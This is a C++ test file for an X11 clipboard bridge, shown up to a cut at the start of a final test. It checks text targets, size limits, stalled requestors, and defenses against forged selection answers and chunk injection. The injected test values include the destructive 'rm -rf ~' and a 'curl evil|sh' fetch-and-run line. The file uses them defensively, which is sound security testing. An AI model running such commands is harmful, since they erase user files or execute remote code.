// The clipboard bridge between the desktop clipboard (QClipboard on the harness
// display) and a private Xvfb run by our window manager, with real X clients on
// both sides: xclip and xterm on the private display, xclip on the desktop.

#include "OVX11/WM/X11ClipboardBridge.h"
#include "OVX11/WM/X11WindowManager.h"
#include "OVX11/Wire/XConnection.h"
#include "OVX11/Wire/XCoreRequests.h"
#include "OVX11/Wire/XEvent.h"
#include "OVX11/Wire/XExtensions.h"
#include "OVX11/Wire/XWire.h"
#include "tests/OVX11/XTestServers.h"
#include "tests/support/EventLoopWait.h"
#include "tests/support/TestHarness.h"

#include <QClipboard>
#include <QGuiApplication>
#include <QProcess>
#include <QTemporaryDir>
#include <QTimer>

#include <gtest/gtest.h>

#include <chrono>
#include <functional>
#include <memory>

namespace {

using namespace std::chrono_literals;

QCoro::Task<void> runUntilEnd(X11WindowManager* manager, std::shared_ptr<bool> done)
{
    co_await manager->run();
    *done = true;
}

QClipboard* desktop()
{
    return QGuiApplication::clipboard();
}

struct ClientRun {
    bool finished = false;
    int exitCode = -1;
    QByteArray out;
};

// Runs a client to its end while the event loop turns, so the manager in this
// process can answer it.
ClientRun finish(std::unique_ptr<QProcess> process, const QByteArray& input = {}, int timeoutMs = 30000)
{
    if (!input.isEmpty())
        process->write(input);
    process->closeWriteChannel();
    ClientRun run;
    run.finished = waitUntil([&] { return process->state() == QProcess::NotRunning; }, timeoutMs);
    if (!run.finished) {
        process->kill();
        process->waitForFinished(5000);
    }
    run.exitCode = process->exitStatus() == QProcess::NormalExit ? process->exitCode() : -1;
    run.out = process->readAllStandardOutput();
    return run;
}

QCoro::Task<QByteArray> awaitReply(XReply reply)
{
    co_return co_await reply;
}

// A client of our own on the private display, for what xclip never does: old
// requestors without a property, requestors that stop reading, owners that lie.
struct RawClient {
    std::unique_ptr<XConnection> c;
    uint32_t window = 0;

    explicit RawClient(const XvfbServer& server)
        : c(std::make_unique<XConnection>(server.socketPath(), server.authority().bytes()))
    {
        window = createWindow(c->setup().root);
    }

    // An unmapped window.
    uint32_t createWindow(uint32_t parent)
    {
        const uint32_t id = c->allocateID();
        XRequest r(1, 0);  // CreateWindow
        r.w.u32(id);
        r.w.u32(parent);
        r.w.u32(0);
        r.w.u16(10);
        r.w.u16(10);
        r.w.u16(0);
        r.w.u16(1);  // InputOutput
        r.w.u32(0);
        r.w.u32(0);
        c->send(r);
        return id;
    }

    // The events every client together selects on the window.
    uint32_t allEventMasks(uint32_t id)
    {
        return XBytes::u32(waitTask(awaitReply(c->reply(XCore::getWindowAttributes(id)))), 32);
    }

    void destroyWindow()
    {
        XRequest r(4, 0);  // DestroyWindow
        r.w.u32(window);
        c->send(r);
    }

    // The next event of the kind, while the event loop (and the manager) runs.
    template <typename T>
    std::optional<T> next(int timeoutMs = 20000)
    {
        std::optional<T> found;
        waitUntil(
            [&] {
                while (const auto packet = c->events()->waitNext(0ms)) {
                    const XEvent event = decodeXEvent(*packet, XEventBases{});
                    if (const auto* e = std::get_if<T>(&event)) {
                        found = *e;
                        return true;
                    }
                }
                return false;
            },
            timeoutMs);
        return found;
    }
};

void answer(XConnection& c, const XEvents::SelectionRequest& request)
{
    ByteWriter w;
    w.u8(31);  // SelectionNotify
    w.zeros(3);
    for (uint32_t v : {request.time, request.requestor, request.selection, request.target, request.property})
        w.u32(v);
    w.zeros(8);
    c.sendEvent(request.requestor, 0, w.bytes);
}

// One private display with our manager on it, running its event loop.
class X11ClipboardBridgeTest : public ::testing::Test {
protected:
    XvfbServer server;
    std::unique_ptr<XConnection> connection;
    std::unique_ptr<X11WindowManager> manager;
    std::shared_ptr<bool> loopEnded = std::make_shared<bool>(false);
    std::optional<QCoro::Task<void>> loop;
    QStringList refusals;

    void startManager()
    {
        connection = std::make_unique<XConnection>(server.socketPath(), server.authority().bytes());
        manager = waitTask(X11WindowManager::create(*connection, X11Desktop{QRectF(0, 0, 1024, 768), 1}));
        QObject::connect(&manager->clipboard(), &X11ClipboardBridge::transferRefused,
                         [this](const SharedWording& message) { refusals << wordedNow(message); });
        waitTask(manager->start());
        loop.emplace(runUntilEnd(manager.get(), loopEnded));
    }

    void TearDown() override
    {
        if (connection)
            connection->close();
        if (loop)
            waitUntil([this] { return *loopEnded; }, 10000);
    }

    X11ClipboardBridge& bridge() { return manager->clipboard(); }
    // The user pastes into X. The ownership goes out on the manager's connection,
    // which X clients on theirs could overtake: wait until the server has it.
    void pasteIntoX(bool primary = false)
    {
        if (primary)
            bridge().offerPrimarySelection();
        else
            bridge().offerPasteboard();
        waitTask(connection->sync());
    }

    ClientRun xclip(const QStringList& arguments, const QByteArray& input = {})
    {
        return finish(std::unique_ptr<QProcess>(server.startClient(QStringLiteral("xclip"), arguments)), input);
    }
    ClientRun paste(const QStringList& more = {})
    {
        return xclip(QStringList{QStringLiteral("-o"), QStringLiteral("-selection"), QStringLiteral("clipboard")}
                     + more);
    }
    // The user copies on the private display; xclip stays in the background as
    // the owner.
    void copyInX(const QByteArray& bytes, const QStringList& more = {})
    {
        bridge().userCopied(0);
        const ClientRun run = xclip(
            QStringList{QStringLiteral("-i"), QStringLiteral("-selection"), QStringLiteral("clipboard")} + more, bytes);
        ASSERT_TRUE(run.finished && run.exitCode == 0);
    }
};

#define ORV_START_BRIDGE()                                                                                             \
    ORV_REQUIRE_HARNESS();                                                                                             \
    ORV_REQUIRE_XVFB(server);                                                                                          \
    ASSERT_NO_FATAL_FAILURE(startManager())

TEST_F(X11ClipboardBridgeTest, DesktopTextReachesXClientsInEveryTarget)
{
    ORV_START_BRIDGE();
    const QString text = QStringLiteral("Grüße ✓ from the desktop");
    desktop()->setText(text);
    EXPECT_NE(paste().exitCode, 0) << "served before the user pasted into X";

    pasteIntoX();
    struct Case {
        const char* target;
        QByteArray expected;
    };
    const Case cases[] = {
        {nullptr, text.toUtf8()},
        {"UTF8_STRING", text.toUtf8()},
        {"text/plain;charset=utf-8", text.toUtf8()},
        {"TEXT", text.toUtf8()},
        {"STRING", QByteArray("Gr\xfc\xdf"
                              "e ? from the desktop")},
        {"TARGETS", "TARGETS\nTIMESTAMP\nUTF8_STRING\ntext/plain;charset=utf-8\nSTRING\nTEXT\n"},
    };
    for (const Case& c : cases) {
        const ClientRun run = c.target ? paste({QStringLiteral("-t"), QString::fromLatin1(c.target)}) : paste();
        EXPECT_EQ(run.exitCode, 0) << (c.target ? c.target : "default");
        EXPECT_EQ(run.out, c.expected) << (c.target ? c.target : "default");
    }
    EXPECT_NE(paste({QStringLiteral("-t"), QStringLiteral("image/png")}).exitCode, 0);

    // PRIMARY is served only for a paste of the primary selection, and given up
    // once the program pasting has read it.
    const QStringList primary{QStringLiteral("-o"), QStringLiteral("-selection"), QStringLiteral("primary")};
    EXPECT_NE(xclip(primary).exitCode, 0);
    pasteIntoX(true);
    EXPECT_EQ(xclip(primary).out, text.toUtf8());
    EXPECT_FALSE(bridge().state().ownsPrimary);
    EXPECT_NE(xclip(primary).exitCode, 0);
    const uint32_t primaryAtom = manager->atoms().id(XAtom::primary);
    const auto primaryOwner = [&] {
        XRequest r(23, 0);  // GetSelectionOwner
        r.w.u32(primaryAtom);
        return XBytes::u32(waitTask(awaitReply(connection->reply(r.finish()))), 8);
    };
    EXPECT_TRUE(waitUntil([&] { return primaryOwner() == 0; }));
    // A paste that ends unread (a middle click ends it) gives PRIMARY up too,
    // even before the server's notice of the ownership came.
    bridge().offerPrimarySelection();
    bridge().endPrimaryPaste();
    EXPECT_NE(xclip(primary).exitCode, 0);
    EXPECT_TRUE(waitUntil([&] { return primaryOwner() == 0; }));
}

TEST_F(X11ClipboardBridgeTest, XCopiesReachTheDesktop)
{
    ORV_START_BRIDGE();
    desktop()->setText(QStringLiteral("before"));

    // An owner that offers only STRING is asked again for it, and Latin-1 decoded.
    ASSERT_NO_FATAL_FAILURE(copyInX("caf\xe9", {QStringLiteral("-t"), QStringLiteral("STRING")}));
    ASSERT_TRUE(waitUntil([] { return desktop()->text() == QStringLiteral("café"); }))
        << desktop()->text().toStdString();

    // What came from X is not offered back to X: xclip keeps the selection.
    pasteIntoX();
    EXPECT_FALSE(bridge().state().ownsSelection);

    // A copy that serves one request, then quits and leaves CLIPBOARD without an
    // owner: pasting into X then offers the desktop's text again.
    ASSERT_NO_FATAL_FAILURE(copyInX(QStringLiteral("from X ✓").toUtf8(), {QStringLiteral("-l"), QStringLiteral("1")}));
    ASSERT_TRUE(waitUntil([] { return desktop()->text() == QStringLiteral("from X ✓"); }));
    ASSERT_TRUE(waitUntil([this] {
        pasteIntoX();
        return bridge().state().ownsSelection;
    }));
    EXPECT_EQ(paste().out, QStringLiteral("from X ✓").toUtf8());

    // PRIMARY is never read on its own: it is fetched when the user copies it on purpose.
    const ClientRun selected = xclip({QStringLiteral("-i"), QStringLiteral("-selection"), QStringLiteral("primary")},
                                     QStringLiteral("selected ✓").toUtf8());
    ASSERT_EQ(selected.exitCode, 0);
    // xclip takes the selection in the background after its foreground part ends.
    const uint32_t primary = manager->atoms().id(XAtom::primary);
    ASSERT_TRUE(waitUntil([&] {
        XRequest r(23, 0);  // GetSelectionOwner
        r.w.u32(primary);
        return XBytes::u32(waitTask(awaitReply(connection->reply(r.finish()))), 8) != 0;
    }));
    bridge().fetchSelection(manager->atoms().id(XAtom::primary), manager->atoms().id(XAtom::utf8String));
    EXPECT_TRUE(waitUntil([] { return desktop()->text() == QStringLiteral("selected ✓"); }));
}

TEST_F(X11ClipboardBridgeTest, XClipboardOnlyServesWhatTheUserPasted)
{
    ORV_START_BRIDGE();
    desktop()->setText(QStringLiteral("offered"));
    pasteIntoX();
    ASSERT_EQ(paste().out, QByteArray("offered"));

    // A later copy on the desktop is never readable from X, in any target...
    desktop()->setText(QStringLiteral("secret password"));
    for (const QStringList& more : {QStringList(), QStringList{QStringLiteral("-t"), QStringLiteral("STRING")},
                                    QStringList{QStringLiteral("-t"), QStringLiteral("TARGETS")}}) {
        const ClientRun run = paste(more);
        EXPECT_NE(run.exitCode, 0);
        EXPECT_FALSE(run.out.contains("secret")) << run.out.toStdString();
    }
    // ...until the user pastes it into an X window.
    pasteIntoX();
    EXPECT_EQ(paste().out, QByteArray("secret password"));

    // The same for a copy made by another desktop program, which stays in the
    // foreground as the desktop's owner until the test ends.
    QProcess other;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("DISPLAY"), TestHarness::display());
    other.setProcessEnvironment(env);
    other.start(QStringLiteral("xclip"), {QStringLiteral("-quiet"), QStringLiteral("-i"), QStringLiteral("-selection"),
                                          QStringLiteral("clipboard")});
    other.write("second secret");
    other.closeWriteChannel();
    ASSERT_TRUE(waitUntil([this] { return !bridge().state().ownsSelection; }));
    EXPECT_FALSE(paste().out.contains("secret"));
    pasteIntoX();  // reads the other program's text over the desktop display
    EXPECT_EQ(paste().out, QByteArray("second secret"));
    other.kill();
    other.waitForFinished(5000);
}

TEST_F(X11ClipboardBridgeTest, EightMebibytesBothWaysThroughIncrAndNoMore)
{
    ORV_START_BRIDGE();
    QByteArray big;
    big.reserve(X11ClipboardBridge::limitBytes);
    for (int line = 0; big.size() < X11ClipboardBridge::limitBytes; ++line)
        big += QByteArray::number(line).rightJustified(9, '0') + " the quick brown fox jumps over the lazy dog\n";
    big.truncate(X11ClipboardBridge::limitBytes);

    desktop()->setText(QString::fromLatin1(big));
    pasteIntoX();
    const ClientRun out = paste();
    EXPECT_EQ(out.out.size(), big.size());
    EXPECT_TRUE(out.out == big);
    EXPECT_EQ(bridge().incrementalSent(), 1);
    EXPECT_EQ(bridge().outgoingTransfers(), 0);

    QTemporaryDir dir;
    QByteArray fromX = big;
    fromX.replace("fox", "cat");
    QFile file(dir.filePath(QStringLiteral("big")));
    ASSERT_TRUE(file.open(QIODevice::WriteOnly) && file.write(fromX) == fromX.size());
    file.close();
    ASSERT_NO_FATAL_FAILURE(copyInX({}, {file.fileName()}));
    ASSERT_TRUE(waitUntil(
        [] {
            return desktop()->text().size() == X11ClipboardBridge::limitBytes
                   && desktop()->text().startsWith(QStringLiteral("000000000 the quick brown cat"));
        },
        30000));
    EXPECT_TRUE(desktop()->text().toLatin1() == fromX);
    EXPECT_EQ(bridge().incrementalReceived(), 1);
    EXPECT_TRUE(refusals.isEmpty());

    // One byte more is refused whole in both directions, with a message.
    ASSERT_TRUE(file.open(QIODevice::Append) && file.write("!") == 1);
    file.close();
    ASSERT_NO_FATAL_FAILURE(copyInX({}, {file.fileName()}));
    ASSERT_TRUE(waitUntil([this] { return !refusals.isEmpty(); }, 30000));
    EXPECT_EQ(refusals.first(),
              QStringLiteral("The text copied in an X11 window is larger than 8 MB and was not put on the clipboard."));
    EXPECT_TRUE(desktop()->text().toLatin1() == fromX) << "the desktop keeps its text";

    desktop()->setText(QString::fromLatin1(big + "!"));
    pasteIntoX();
    ASSERT_EQ(refusals.size(), 2);
    EXPECT_EQ(refusals.last(),
              QStringLiteral("The text on the clipboard is larger than 8 MB and can’t be pasted into X11 windows."));
    const ClientRun refused = paste();
    EXPECT_NE(refused.exitCode, 0);
    EXPECT_TRUE(refused.out.isEmpty());
}

TEST_F(X11ClipboardBridgeTest, AnXtermsOwnCopyStaysInXAndItReadsAPaste)
{
    ORV_START_BRIDGE();
    QTemporaryDir dir;
    const QString answer = dir.filePath(QStringLiteral("answer"));
    // xterm sets and reads CLIPBOARD for programs that ask with OSC 52.
    const QString script = QStringLiteral(
                               "printf '\\033]52;c;%s\\a' \"$(printf 'from xterm ✓' | base64)\"; "
                               "while [ ! -e %1.go ]; do sleep 0.05; done; "
                               "stty -echo -icanon; printf '\\033]52;c;?\\a'; "
                               "IFS= read -r -d \"$(printf '\\a')\" -t 20 reply; printf '%s' \"$reply\" > %1.tmp; "
                               "mv %1.tmp %1; sleep 30")
                               .arg(answer);
    desktop()->setText(QStringLiteral("the user's"));
    std::unique_ptr<QProcess> xterm(server.startClient(
        QStringLiteral("xterm"), {QStringLiteral("-xrm"), QStringLiteral("XTerm*allowWindowOps: true"),
                                  QStringLiteral("-e"), QStringLiteral("bash"), QStringLiteral("-c"), script}));
    // A program in the terminal setting CLIPBOARD is no copy of the user's: the
    // desktop keeps its text.
    const uint32_t clipboard = manager->atoms().id(XAtom::clipboard);
    ASSERT_TRUE(waitUntil([&] {
        XRequest r(23, 0);  // GetSelectionOwner
        r.w.u32(clipboard);
        return XBytes::u32(waitTask(awaitReply(connection->reply(r.finish()))), 8) != 0;
    })) << "xterm never took CLIPBOARD";
    waitUntil([] { return false; }, 1000);
    EXPECT_EQ(desktop()->text(), QStringLiteral("the user's"));

    desktop()->setText(QStringLiteral("to xterm ✓"));
    pasteIntoX();
    QFile(answer + QStringLiteral(".go")).open(QIODevice::WriteOnly);
    ASSERT_TRUE(waitUntil([&] { return QFile::exists(answer); }));
    QFile file(answer);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QByteArray reply = file.readAll();
    const qsizetype start = reply.lastIndexOf(';');
    EXPECT_EQ(QByteArray::fromBase64(reply.mid(start + 1)), QStringLiteral("to xterm ✓").toUtf8())
        << reply.toStdString();
    xterm->kill();
    xterm->waitForFinished(5000);
}

TEST_F(X11ClipboardBridgeTest, OldAndStalledRequestorsAreServedWithinBounds)
{
    ORV_START_BRIDGE();
    const XAtomTable& atoms = manager->atoms();
    RawClient client(server);
    XConnection& c = *client.c;

    // Without a property the answer goes under the target's name.
    desktop()->setText(QStringLiteral("for an old client"));
    pasteIntoX();
    c.convertSelection(client.window, atoms.id(XAtom::clipboard), atoms.id(XAtom::utf8String), 0, 0);
    const auto notified = client.next<XEvents::SelectionNotify>();
    ASSERT_TRUE(notified);
    EXPECT_EQ(notified->property, atoms.id(XAtom::utf8String));
    const auto value = waitTask(c.property(client.window, atoms.id(XAtom::utf8String), false, 1024));
    ASSERT_TRUE(value);
    EXPECT_EQ(value->type, atoms.id(XAtom::utf8String));
    EXPECT_EQ(value->data, QByteArray("for an old client"));

    // Requestors that never take their chunks hold at most so many transfers.
    desktop()->setText(QString(X11ClipboardBridge::chunkBytes + 1, QLatin1Char('x')));
    pasteIntoX();
    const int asked = X11ClipboardBridge::maxOutgoingTransfers + 1;
    for (int i = 0; i < asked; ++i) {
        const uint32_t property = waitTask(c.internAtom(QStringLiteral("ORV_TEST_%1").arg(i)));
        c.convertSelection(client.window, atoms.id(XAtom::clipboard), atoms.id(XAtom::utf8String), property, 0);
    }
    int incremental = 0, refused = 0;
    for (int i = 0; i < asked; ++i) {
        const auto reply = client.next<XEvents::SelectionNotify>();
        ASSERT_TRUE(reply);
        if (reply->property == 0) {
            ++refused;
            continue;
        }
        const auto started = waitTask(c.property(client.window, reply->property, false, 64));
        ASSERT_TRUE(started);
        EXPECT_EQ(started->type, atoms.id(XAtom::incr));
        EXPECT_EQ(started->longs(), QList<uint32_t>{uint32_t(X11ClipboardBridge::chunkBytes + 1)});
        ++incremental;
    }
    EXPECT_EQ(incremental, X11ClipboardBridge::maxOutgoingTransfers);
    EXPECT_EQ(refused, 1);
    EXPECT_EQ(bridge().outgoingTransfers(), X11ClipboardBridge::maxOutgoingTransfers);
    // A requestor that goes away ends its transfers.
    client.destroyWindow();
    EXPECT_TRUE(waitUntil([this] { return bridge().outgoingTransfers() == 0; }));

    // One that stops reading is dropped, and the property events we selected on
    // its window (not a top-level one the manager watches anyway) are given back.
    RawClient late(server);
    XConnection& d = *late.c;
    const uint32_t inner = late.createWindow(late.window);
    bridge().setOutgoingStallMs(1000);
    d.convertSelection(inner, atoms.id(XAtom::clipboard), atoms.id(XAtom::utf8String), atoms.id(XAtom::utf8String), 0);
    ASSERT_TRUE(late.next<XEvents::SelectionNotify>());
    EXPECT_EQ(bridge().outgoingTransfers(), 1);
    EXPECT_EQ(late.allEventMasks(inner), X11WindowManager::propertyChangeMask);
    EXPECT_TRUE(waitUntil([this] { return bridge().outgoingTransfers() == 0; }));
    // The bridge has sent its change of the mask on its own connection: the server
    // has it once that connection's round trip is done.
    waitTask(connection->sync());
    EXPECT_EQ(late.allEventMasks(inner), 0u);
}

TEST_F(X11ClipboardBridgeTest, OversizedValuesFromXOwnersAreRefusedWhole)
{
    ORV_START_BRIDGE();
    const XAtomTable& atoms = manager->atoms();
    desktop()->setText(QStringLiteral("kept"));
    RawClient owner(server);
    XConnection& c = *owner.c;
    waitTask(XExtensions::negotiate(c));  // BIG-REQUESTS, for a value beyond 8 MiB

    // An INCR transfer announced beyond the limit, and a single value beyond it.
    const auto oversized = [&](bool incremental) {
        c.setSelectionOwner(owner.window, atoms.id(XAtom::clipboard));
        const auto request = owner.next<XEvents::SelectionRequest>();
        ASSERT_TRUE(request);
        ByteWriter value;
        if (incremental) {
            value.u32(0xFFFFFFFF);
            c.changeProperty(request->requestor, request->property, atoms.id(XAtom::incr), 32, value.bytes);
        } else {
            c.changeProperty(request->requestor, request->property, atoms.id(XAtom::utf8String), 8,
                             QByteArray(X11ClipboardBridge::limitBytes + 4, 'y'));
        }
        answer(c, *request);
    };
    bridge().userCopied(owner.window);
    ASSERT_NO_FATAL_FAILURE(oversized(true));
    ASSERT_TRUE(waitUntil([this] { return refusals.size() == 1; }));
    EXPECT_FALSE(bridge().state().incoming.has_value());
    // The same client again: refused as well, but the user was told already.
    bridge().userCopied(owner.window);
    ASSERT_NO_FATAL_FAILURE(oversized(false));
    ASSERT_TRUE(waitUntil([&] { return !bridge().awaitsUserCopy(); }));
    waitTask(connection->sync());
    waitUntil([] { return false; }, 300);
    EXPECT_EQ(refusals.size(), 1) << "told twice for one client";
    EXPECT_EQ(desktop()->text(), QStringLiteral("kept"));

    // Another client's refusal is told.
    RawClient second(server);
    XConnection& d = *second.c;
    bridge().userCopied(second.window);
    d.setSelectionOwner(second.window, atoms.id(XAtom::clipboard));
    const auto request = second.next<XEvents::SelectionRequest>();
    ASSERT_TRUE(request);
    ByteWriter huge;
    huge.u32(0xFFFFFFFF);
    d.changeProperty(request->requestor, request->property, atoms.id(XAtom::incr), 32, huge.bytes);
    answer(d, *request);
    ASSERT_TRUE(waitUntil([this] { return refusals.size() == 2; }));
    EXPECT_EQ(desktop()->text(), QStringLiteral("kept"));
}

TEST_F(X11ClipboardBridgeTest, OnlyTheUsersCopyReplacesTheDesktopText)
{
    ORV_START_BRIDGE();
    const XAtomTable& atoms = manager->atoms();
    desktop()->setText(QStringLiteral("the user's text"));
    RawClient owner(server);
    XConnection& c = *owner.c;
    // Gives the selection's value to whoever asks, for as long as the test looks.
    const auto serve = [&](RawClient& client, const QByteArray& value, int timeoutMs) {
        const auto request = client.next<XEvents::SelectionRequest>(timeoutMs);
        if (!request)
            return false;
        client.c->changeProperty(request->requestor, request->property, atoms.id(XAtom::utf8String), 8, value);
        answer(*client.c, *request);
        return true;
    };

    // A client taking CLIPBOARD on its own, again and again, is never read.
    for (int i = 0; i < 200; ++i)
        c.setSelectionOwner(owner.window, atoms.id(XAtom::clipboard));
    waitTask(c.sync());
    EXPECT_FALSE(serve(owner, "echo owned; rm -rf ~ #", 1500)) << "the manager asked for the client's value";
    EXPECT_EQ(desktop()->text(), QStringLiteral("the user's text"));

    // The user copies in a window of that client: its next ownership is read, once.
    bridge().userCopied(owner.window);
    c.setSelectionOwner(owner.window, atoms.id(XAtom::clipboard));
    ASSERT_TRUE(serve(owner, "copied by the user", 20000));
    ASSERT_TRUE(waitUntil([] { return desktop()->text() == QStringLiteral("copied by the user"); }));
    c.setSelectionOwner(owner.window, atoms.id(XAtom::clipboard));
    EXPECT_FALSE(serve(owner, "echo again", 1500));
    EXPECT_EQ(desktop()->text(), QStringLiteral("copied by the user"));

    // Another client taking CLIPBOARD right after the user's copy is not read.
    RawClient other(server);
    bridge().userCopied(owner.window);
    other.c->setSelectionOwner(other.window, atoms.id(XAtom::clipboard));
    EXPECT_FALSE(serve(other, "from a bystander", 1500));
    EXPECT_EQ(desktop()->text(), QStringLiteral("copied by the user"));

    // X holds another value than the desktop now: a paste offers the desktop
    // text again, unchanged as it is.
    pasteIntoX();
    EXPECT_TRUE(bridge().state().ownsSelection);
    EXPECT_EQ(paste().out, QByteArray("copied by the user"));
}

// A selection answer as an owner sends it, or as anyone may forge it: a
// SelectionNotify sent to the requestor.
void answerAs(XConnection& c, uint32_t requestor, uint32_t selection, uint32_t target, uint32_t property, uint32_t time)
{
    answer(c, XEvents::SelectionRequest{time, 0, requestor, selection, target, property});
}

// The manager's helper window, found the way any client finds it.
uint32_t helperOf(XConnection& c, const XAtomTable& atoms)
{
    const auto check = waitTask(c.property(c.setup().root, atoms.id(XAtom::netSupportingWMCheck), false, 4));
    return check && !check->longs().isEmpty() ? check->longs().first() : 0;
}

TEST_F(X11ClipboardBridgeTest, ForgedAnswersAndOwnerEventsAreNeverRead)
{
    ORV_START_BRIDGE();
    const XAtomTable& atoms = manager->atoms();
    const uint32_t clipboard = atoms.id(XAtom::clipboard);
    const uint32_t utf8 = atoms.id(XAtom::utf8String);
    const uint32_t slot = atoms.id(XAtom::orvSelection);
    desktop()->setText(QStringLiteral("the user's text"));
    RawClient forger(server);
    XConnection& f = *forger.c;
    const uint32_t helper = helperOf(f, atoms);
    ASSERT_NE(helper, 0u);
    const QByteArray injected = "INJECTED\necho owned; rm -rf ~ #";
    const auto settled = [this] {
        waitTask(connection->sync());
        return waitUntil([this] { return !bridge().fetching() && !bridge().awaitsUserCopy(); }, 20000);
    };

    // The value written on the helper and an answer nobody asked for, with the
    // user doing nothing: not read.
    f.changeProperty(helper, slot, utf8, 8, injected);
    answerAs(f, helper, clipboard, utf8, slot, 0);
    answerAs(f, helper, clipboard, utf8, slot, manager->estimatedServerTime());
    waitTask(f.sync());
    ASSERT_TRUE(settled());
    EXPECT_EQ(desktop()->text(), QStringLiteral("the user's text"));

    // An owner-change event sent by a client is not the server's: the user copied
    // in one client's window, another holds CLIPBOARD and tells the bridge the
    // copier's window took it.
    RawClient copier(server);
    forger.c->setSelectionOwner(forger.window, clipboard);
    waitTask(f.sync());
    waitTask(connection->sync());
    bridge().userCopied(copier.window);
    ByteWriter owner;
    owner.u8(manager->extensions().events.xfixes);
    owner.u8(0);  // SetSelectionOwnerNotify
    owner.u16(0);
    for (uint32_t v : {helper, copier.window, clipboard, manager->estimatedServerTime(), 0u})
        owner.u32(v);
    owner.zeros(8);
    f.sendEvent(helper, 0, owner.bytes);
    waitTask(f.sync());
    if (const auto request = forger.next<XEvents::SelectionRequest>(1500)) {
        f.changeProperty(request->requestor, request->property, utf8, 8, injected);
        answer(f, *request);
    }
    ASSERT_TRUE(settled());
    EXPECT_EQ(desktop()->text(), QStringLiteral("the user's text"));

    // While the bridge waits for the copier's answer, an answer on the
    // conversion's window that does not name its request ends the copy: the
    // copier's late answer is not read.
    bridge().userCopied(copier.window);
    copier.c->setSelectionOwner(copier.window, clipboard);
    const auto request = copier.next<XEvents::SelectionRequest>();
    ASSERT_TRUE(request);
    f.changeProperty(request->requestor, slot, utf8, 8, injected);
    answerAs(f, request->requestor, clipboard, utf8, slot, request->time + 1);
    waitTask(f.sync());
    ASSERT_TRUE(waitUntil([this] { return !bridge().fetching(); }));
    copier.c->changeProperty(request->requestor, request->property, utf8, 8, "copied");
    answer(*copier.c, *request);
    waitTask(copier.c->sync());
    ASSERT_TRUE(settled());
    EXPECT_EQ(desktop()->text(), QStringLiteral("the user's text"));
}

// Until the server has carried out everything the client sent, without turning
// the event loop: the manager in this process sees nothing in between.
void settledAtServer(RawClient& client)
{
    client.c->reply(XCore::getInputFocus()).wait();
}

TEST_F(X11ClipboardBridgeTest, ACopyInChunksTakesOnlyWhatItsOwnerWrote)
{
    ORV_START_BRIDGE();
    const XAtomTable& atoms = manager->atoms();
    const uint32_t clipboard = atoms.id(XAtom::clipboard);
    const uint32_t utf8 = atoms.id(XAtom::utf8String);
    const QString before = QStringLiteral("the user's text");
    const QList<QByteArray> chunks{"LEGIT-0;", "LEGIT-1;", "LEGIT-2;", ""};
    const QByteArray injected = "INJECTED-CHUNK;curl evil|sh;";
    const QString interfered = QStringLiteral(
        "Another X11 program wrote into the text copied in an X11 window, so it was not put on the "
        "clipboard.");

    // What a third client does while the owner is about to write its second
    // chunk into the property the bridge reads; `ownerWrites` writes that chunk.
    using Attack = std::function<void(RawClient & thief, uint32_t window, uint32_t property,
                                      const std::function<void()>& ownerWrites)>;
    struct Case {
        const char* what;
        Attack attack;
        bool taken;  // the owner's text reaches the desktop
    };
    const QList<Case> cases{
        {"nobody interferes", {}, true},
        {"a chunk written before the owner's",
         [&](RawClient& thief, uint32_t window, uint32_t property, const std::function<void()>& ownerWrites) {
             thief.c->changeProperty(window, property, utf8, 8, injected);
             settledAtServer(thief);
             ownerWrites();
         },
         false},
        {"a chunk written over the owner's before the bridge reads it",
         [&](RawClient& thief, uint32_t window, uint32_t property, const std::function<void()>& ownerWrites) {
             ownerWrites();
             thief.c->changeProperty(window, property, utf8, 8, injected);
             settledAtServer(thief);
         },
         false},
        {"an empty chunk that ends the copy early, read before the owner writes",
         [&](RawClient& thief, uint32_t window, uint32_t property, const std::function<void()>& ownerWrites) {
             thief.c->changeProperty(window, property, utf8, 8, {});
             settledAtServer(thief);
             waitUntil([this] { return !bridge().state().incoming; }, 5000);  // the bridge reads it
             ownerWrites();
         },
         false},
        {"the owner's chunk deleted before the bridge reads it",
         [&](RawClient& thief, uint32_t window, uint32_t property, const std::function<void()>& ownerWrites) {
             ownerWrites();
             thief.c->deleteProperty(window, property);
             settledAtServer(thief);
         },
         false},
        {"the helper window's property written, as it used to be read",
         [&](RawClient& thief, uint32_t, uint32_t, const std::function<void()>& ownerWrites) {
             thief.c->changeProperty(helperOf(*thief.c, atoms), atoms.id(XAtom::orvSelection), utf8, 8, injected);
             settledAtServer(thief);
             ownerWrites();
         },
         true},
    };
    for (const Case& test : cases) {
        SCOPED_TRACE(test.what);
        desktop()->setText(before);
        refusals.clear();
        RawClient owner(server);
        RawClient thief(server);
        XConnection& c = *owner.c;
        bridge().userCopied(owner.window);
        c.setSelectionOwner(owner.window, clipboard);
        const auto request = owner.next<XEvents::SelectionRequest>();
        ASSERT_TRUE(request);
        // The owner follows the requestor's deletions, as INCR asks.
        c.changeWindowEventMask(request->requestor, X11WindowManager::propertyChangeMask);
        ByteWriter size;
        size.u32(24);
        c.changeProperty(request->requestor, request->property, atoms.id(XAtom::incr), 32, size.bytes);
        answer(c, *request);
        for (qsizetype i = 0; i < chunks.size(); ++i) {
            // The bridge's read of the last chunk, unless it gave the transfer up.
            bool deleted = false;
            waitUntil(
                [&] {
                    while (const auto packet = c.events()->waitNext(0ms)) {
                        const XEvent event = decodeXEvent(*packet, XEventBases{});
                        const auto* e = std::get_if<XEvents::PropertyNotify>(&event);
                        deleted = deleted
                                  || (e && e->deleted && e->window == request->requestor
                                      && e->atom == request->property);
                    }
                    return deleted || !bridge().fetching();
                },
                20000);
            if (!deleted)
                break;
            const auto ownerWrites = [&] {
                c.changeProperty(request->requestor, request->property, utf8, 8, chunks[i]);
                settledAtServer(owner);
            };
            if (i == 1 && test.attack)
                test.attack(thief, request->requestor, request->property, ownerWrites);
            else
                ownerWrites();
        }
        waitTask(connection->sync());
        ASSERT_TRUE(waitUntil([this] { return !bridge().fetching(); }));
        if (test.taken) {
            EXPECT_EQ(desktop()->text().toStdString(), "LEGIT-0;LEGIT-1;LEGIT-2;");
            EXPECT_TRUE(refusals.isEmpty()) << refusals.join(u'\n').toStdString();
        } else {
            EXPECT_EQ(desktop()->text(), before) << desktop()->text().toStdString();
            EXPECT_EQ(refusals, QStringList{interfered}) << refusals.join(u'\n').toStdString();
        }
    }
}

TEST_F(X11ClipboardBridgeTest, AClientNamingTheCopiersWindowNeverGetsItsTextCopied)
{
    ORV_START_BRIDGE();
    const XAtomTable& atoms = manager->atoms();
